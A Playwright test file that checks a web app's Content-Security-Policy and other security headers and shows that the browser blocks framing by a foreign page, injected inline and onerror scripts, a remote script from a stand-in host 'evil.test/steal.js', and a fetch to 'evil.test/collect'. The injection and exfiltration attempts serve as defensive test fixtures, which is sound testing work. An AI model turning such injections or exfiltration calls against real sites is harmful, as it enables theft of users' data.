// The web server's security headers, and the attacks that they stop in the browser: a foreign
// page that frames the app, a script injected into the page, a call to another site. Every other
// test fails on any refusal of the policy (src/fixtures.ts), so the journeys show that the app
// itself needs nothing that the policy refuses, on every screen the accessibility audit visits.
import { expect, test } from '../src/fixtures';
import { endpoint } from '../src/game';
import { urls } from '../src/stackConfig';

const EVIL = 'http://evil.test';

function policyOf(header: string | undefined): Record<string, string> {
  return Object.fromEntries(
    (header ?? '').split(';').map((part) => {
      const [name = '', ...sources] = part.trim().split(/\s+/);
      return [name, sources.join(' ')];
    }),
  );
}

test('the web app comes with its policy, nosniff and no referrer; the game server with nosniff', async ({
  request,
}) => {
  for (const path of ['/', '/oauthredirect?code=x&state=y', '/nothing.js']) {
    const headers = (await request.get(path)).headers();
    const policy = policyOf(headers['content-security-policy']);
    expect(policy['script-src'], path).toBe("'self'");
    expect(policy['default-src'], path).toBe("'none'");
    expect(policy['frame-ancestors'], path).toBe("'none'");
    expect(policy['connect-src']?.split(' ').sort(), path).toEqual(
      [new URL(urls.game).origin, new URL(urls.identity).origin].sort(),
    );
    expect(headers['x-content-type-options'], path).toBe('nosniff');
    expect(headers['referrer-policy'], path).toBe('no-referrer');
  }
  for (const answer of [
    await request.get(`${urls.game}/health`),
    await request.get(endpoint('JSONJO')),
  ])
    expect(answer.headers()['x-content-type-options']).toBe('nosniff');
});

test.describe('attacks that the policy stops', () => {
  test.use({
    allowedConsoleErrors: [
      /Content Security Policy|CSP violation|Refused to|Failed to load resource/,
    ],
  });

  test('a foreign page cannot frame the app', async ({ page }) => {
    await page.route(`${EVIL}/`, (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: `<title>piège</title><iframe src="${urls.app}/" width="400" height="400"></iframe>`,
      }),
    );
    await page.goto(`${EVIL}/`);
    // The browser puts its own error page in the frame in place of the app.
    await expect.poll(() => page.frames()[1]?.url()).toMatch(/^chrome-error:/);
    await expect(
      page.frameLocator('iframe').getByRole('button', { name: 'Se connecter' }),
    ).toHaveCount(0);
  });

  test('a script put into the page does not run, and the page calls no other site', async ({
    page,
  }) => {
    const reached: string[] = [];
    await page.route(`${EVIL}/**`, (route) => {
      reached.push(route.request().url());
      return route.fulfill({ contentType: 'text/javascript', body: 'window.__foreign = true;' });
    });
    await page.goto('/');
    await expect(page.getByRole('button', { name: 'Se connecter' })).toBeVisible();
    const outcome = await page.evaluate(async (evil) => {
      const ran = window as unknown as Record<string, unknown>;
      const inline = document.createElement('script');
      inline.textContent = 'window.__inline = true;';
      document.head.append(inline);
      const foreign = document.createElement('script');
      foreign.src = `${evil}/steal.js`;
      document.head.append(foreign);
      const handler = document.createElement('img');
      handler.setAttribute('src', 'x.png');
      handler.setAttribute('onerror', 'window.__handler = true');
      document.body.append(handler);
      const call = await fetch(`${evil}/collect`).then(
        () => 'sent',
        () => 'refused',
      );
      await new Promise((resolve) => setTimeout(resolve, 500));
      return { inline: ran.__inline, foreign: ran.__foreign, handler: ran.__handler, call };
    }, EVIL);
    expect(outcome).toEqual({
      inline: undefined,
      foreign: undefined,
      handler: undefined,
      call: 'refused',
    });
    expect(reached).toEqual([]);
  });
});
